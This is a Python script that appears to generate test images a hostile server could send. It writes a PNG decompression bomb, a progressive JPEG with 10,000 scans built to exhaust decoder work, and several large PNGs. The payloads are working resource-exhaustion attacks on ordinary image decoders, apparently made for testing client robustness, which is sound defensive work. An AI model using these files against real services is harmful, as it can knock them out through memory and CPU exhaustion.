#!/usr/bin/env python3
"""pictures.py DIR KIND...: writes DIR/KIND.bin for each picture named, each
one that a hostile store could send.

  ztxt-bomb      1 by 1 PNG whose 999 zTXt chunks each unpack to 1.2 MB (1.2 MB file)
  jpeg-scans     progressive 4000 by 4000 grey JPEG with 10,000 scans (~250 KB)
  png16-4096     4096 by 4096 green PNG, 16 bits a channel, RGBA
  png8-4096      4096 by 4096 green PNG, 8 bits a channel, RGBA
  png8-green     222 by 222 green PNG, 8 bits a channel, RGBA
"""
import struct
import sys
import zlib


def chunk(kind, data):
    body = kind + data
    return struct.pack(">I", len(data)) + body + struct.pack(">I", zlib.crc32(body))


def png(width, height, depth, pixel, extra=b""):
    out = [b"\x89PNG\r\n\x1a\n",
           chunk(b"IHDR", struct.pack(">IIBBBBB", width, height, depth, 6, 0, 0, 0)), extra]
    row = b"\x00" + pixel * width
    packer = zlib.compressobj(9)
    data = [packer.compress(row) for _ in range(height)]
    data.append(packer.flush())
    out.append(chunk(b"IDAT", b"".join(data)))
    out.append(chunk(b"IEND", b""))
    return b"".join(out)


def ztxt_bomb():
    text = chunk(b"zTXt", b"Comment\x00\x00" + zlib.compress(b" " * (1200 * 1024), 9))
    return png(1, 1, 8, b"\x00\xff\x00\xff", text * 999)


class Bits:
    """Entropy-coded bits of a JPEG scan, 0xFF bytes stuffed."""

    def __init__(self):
        self.out = bytearray()
        self.value = 0
        self.count = 0

    def put(self, value, count):
        for i in reversed(range(count)):
            self.value = (self.value << 1) | ((value >> i) & 1)
            self.count += 1
            if self.count == 8:
                self.out.append(self.value)
                if self.value == 0xFF:
                    self.out.append(0)
                self.value = 0
                self.count = 0

    def end(self):
        if self.count:
            self.put(0xFF >> self.count, 8 - self.count)
        return bytes(self.out)


def segment(marker, data):
    return struct.pack(">BBH", 0xFF, marker, len(data) + 2) + data


def jpeg_scans(side, scans):
    """Every block grey: one DC scan, then the same AC scan again and again,
    each a few end-of-band runs over all the blocks."""
    blocks = ((side + 7) // 8) ** 2
    out = [b"\xff\xd8", segment(0xDB, b"\x00" + b"\x01" * 64),
           segment(0xC2, struct.pack(">BHHB", 8, side, side, 1) + b"\x01\x11\x00"),
           # DC table 0: category 0 only, code 0; AC table 0: EOB14 only, code 0
           segment(0xC4, b"\x00" + b"\x01" + b"\x00" * 15 + b"\x00"),
           segment(0xC4, b"\x10" + b"\x01" + b"\x00" * 15 + b"\xe0")]
    dc = Bits()
    for _ in range(blocks):
        dc.put(0, 1)
    out += [segment(0xDA, b"\x01\x01\x00\x00\x00\x00"), dc.end()]
    runs = -(-blocks // 32767)
    ac = Bits()
    for i in range(runs):
        run = blocks // runs + (1 if i < blocks % runs else 0)
        ac.put(0, 1)
        ac.put(run - 16384, 14)
    ac_scan = segment(0xDA, b"\x01\x01\x00\x01\x3f\x00") + ac.end()
    out += [ac_scan * scans, b"\xff\xd9"]
    return b"".join(out)


KINDS = {
    "ztxt-bomb": ztxt_bomb,
    "jpeg-scans": lambda: jpeg_scans(4000, 10000),
    "png16-4096": lambda: png(4096, 4096, 16, b"\x00\x00\xff\xff\x00\x00\xff\xff"),
    "png8-4096": lambda: png(4096, 4096, 8, b"\x00\xff\x00\xff"),
    "png8-green": lambda: png(222, 222, 8, b"\x00\xff\x00\xff"),
}

if __name__ == "__main__":
    if len(sys.argv) < 3 or any(kind not in KINDS for kind in sys.argv[2:]):
        sys.exit(__doc__)
    for kind in sys.argv[2:]:
        with open("%s/%s.bin" % (sys.argv[1], kind), "wb") as f:
            f.write(KINDS[kind]())
